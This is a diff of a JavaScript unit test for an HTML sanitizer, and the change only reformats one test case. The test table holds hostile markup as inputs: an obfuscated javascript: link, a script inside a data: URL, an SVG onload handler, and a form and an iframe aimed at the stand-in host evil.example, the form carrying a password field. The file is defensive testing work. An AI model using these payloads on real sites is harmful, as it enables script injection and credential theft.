@@ -18,7 +18,11 @@ describe('sanitizeMarkup', () => {
     ['an obfuscated javascript: link', '<a href="jav&#x09;ascript:window.hit=1">go</a>', '<a>go</a>'],
     ['a data: link', '<a href="data:text/html,<script>1</script>">go</a>', '<a>go</a>'],
     ['a style sheet that could restyle the app', '<style>body{display:none}</style><p>b</p>', '<p>b</p>'],
-    ['a form that could post elsewhere', '<form action="https://evil.example"><input name="pw"><button>Send</button></form>', 'Send'],
+    [
+      'a form that could post elsewhere',
+      '<form action="https://evil.example"><input name="pw"><button>Send</button></form>',
+      'Send',
+    ],
     ['an embedded frame', '<iframe src="https://evil.example"></iframe><p>c</p>', '<p>c</p>'],
     ['an svg with a handler', '<svg onload="window.hit=1"><circle r="1"/></svg><p>d</p>', '<p>d</p>'],
   ])('removes %s', (_, html, clean) => {
